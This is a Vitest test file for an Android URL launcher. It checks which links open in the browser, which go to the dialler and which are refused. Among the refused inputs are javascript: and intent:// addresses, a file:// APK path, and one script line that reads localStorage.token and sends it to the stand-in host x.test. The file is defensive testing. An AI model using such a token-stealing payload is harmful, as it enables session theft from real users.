/*
 * Drives the launcher with a fake browser, a recording `navigate` and a recording log, so each
 * case shows both the answer and where the address went. The table covers accepted and refused
 * addresses; the two tests after it cover the log line and a browser that fails.
 */
import { describe, expect, it } from "vitest";
import { androidUrlLauncher } from "./android_url_launcher";

/**
 * With `browserFails` the fake rejects before it records, so `browsed` stays empty. The arrays are
 * new on each call, which keeps cases independent.
 */
function rig(development: boolean, browserFails = false) {
  const browsed: string[] = [];
  const navigated: string[] = [];
  const lines: string[] = [];
  const launcher = androidUrlLauncher({
    browser: {
      async openInExternalBrowser({ url }) {
        if (browserFails) throw new Error("no browser installed");
        browsed.push(url);
      },
    },
    navigate: (href) => navigated.push(href),
    log: { log: (line) => lines.push(line) },
    development,
  });
  return { launcher, browsed, navigated, lines };
}

describe("androidUrlLauncher", () => {
  it.each([
    // address, development, answer, to the browser, to the WebView (the dialler)
    ["https://t.me/velkora_academy", false, true, ["https://t.me/velkora_academy"], []],
    ["http://127.0.0.1:8786/pay/7", true, true, ["http://127.0.0.1:8786/pay/7"], []],
    ["tel:+998712000000", false, true, [], ["tel:+998712000000"]],
    ["http://pay.example.uz/pay/7", false, false, [], []],
    ["javascript:alert(1)", true, false, [], []],
    ["intent://scan/#Intent;scheme=zxing;end", true, false, [], []],
    ["file:///sdcard/velkora_academy_update.apk", true, false, [], []],
  ])("%s (development %s) answers %s", async (url, development, answer, browsed, navigated) => {
    const r = rig(development);
    expect(await r.launcher.open(url)).toBe(answer);
    expect(r.browsed).toEqual(browsed);
    expect(r.navigated).toEqual(navigated);
  });

  // The refused text holds a script that reads a token; the exact match on `lines` keeps
  // everything after the scheme out of the log.
  it("logs a refused address by its scheme alone", async () => {
    const r = rig(false);
    await r.launcher.open("javascript:fetch('//x.test/?t='+localStorage.token)");
    expect(r.lines).toEqual(["Link refused: a javascript: address"]);
  });

  // The launcher must turn the browser's rejection into false; otherwise this await would throw.
  it("answers false when no browser takes the link", async () => {
    const r = rig(false, true);
    expect(await r.launcher.open("https://t.me/velkora_academy")).toBe(false);
  });
});
